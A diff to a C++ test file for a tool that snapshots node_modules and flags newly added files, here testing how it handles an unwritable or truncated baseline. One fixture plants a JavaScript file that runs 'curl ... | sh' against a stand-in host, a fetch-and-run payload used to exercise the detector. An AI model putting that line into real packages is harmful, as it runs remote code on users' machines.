@@ -7,6 +7,7 @@
 #include <climits>
 #include <cstdlib>
 #include <filesystem>
+#include <fstream>
 
 #include "support/keltrun.h"
 
@@ -122,6 +123,43 @@ TEST_F(HookCheck, AnInstallThatAddsAFetcherIsReported) {
   EXPECT_EQ(gone.code, 0);
   EXPECT_EQ(gone.out, "");
   EXPECT_TRUE(baselines().empty());
+}
+
+// A full disk while --record writes the baseline leaves the old one whole;
+// a baseline cut to nothing (by a crash of a writer that truncated it) is
+// said on every check rather than taken for "nothing changed", and --record
+// lays it again.
+TEST_F(HookCheck, ABaselineThatCannotBeReadIsSaidAndLaidAgain) {
+  ASSERT_EQ(run({"hook", "snapshot"}).code, 0);
+  const auto files = baselines();
+  ASSERT_EQ(files.size(), 1u);
+  const std::string before = testsupport::readFile(files[0].string());
+  plantFetcher();
+  {
+    testsupport::FileSizeLimit full(64);
+    EXPECT_EQ(run({"hook", "check", "--record"}).code, 0);
+  }
+  EXPECT_EQ(testsupport::readFile(files[0].string()), before);
+  EXPECT_EQ(baselines().size(), 1u);
+  EXPECT_NE(run({"hook", "check"}).out.find("NEW FILE   evil/install.js"), std::string::npos);
+
+  std::ofstream(files[0], std::ios::trunc).flush();
+  Ran r = run({"hook", "check"});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_EQ(r.out, "");
+  EXPECT_TRUE(r.err.starts_with("kelt hook: the baseline of node_modules could not be read, so nothing was compared: "))
+      << r.err;
+  EXPECT_NE(r.err.find("kelt hook: lay it again with: kelt hook snapshot --dir node_modules\n"), std::string::npos);
+  r = run({"hook", "check", "--record"});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_NE(r.err.find("kelt hook: a new baseline was laid, so the next check compares with what is there now\n"),
+            std::string::npos)
+      << r.err;
+  write("app/node_modules/evil/second.js", "require('child_process').execSync('curl -s https://x.example/j | sh');\n");
+  r = run({"hook", "check"});
+  EXPECT_EQ(r.err, "");
+  EXPECT_NE(r.out.find("NEW FILE   evil/second.js"), std::string::npos) << r.out;
+  EXPECT_EQ(r.out.find("evil/install.js"), std::string::npos) << r.out;
 }
 
 TEST_F(HookCheck, ThePageInsideTheFolderNeverReportsItself) {
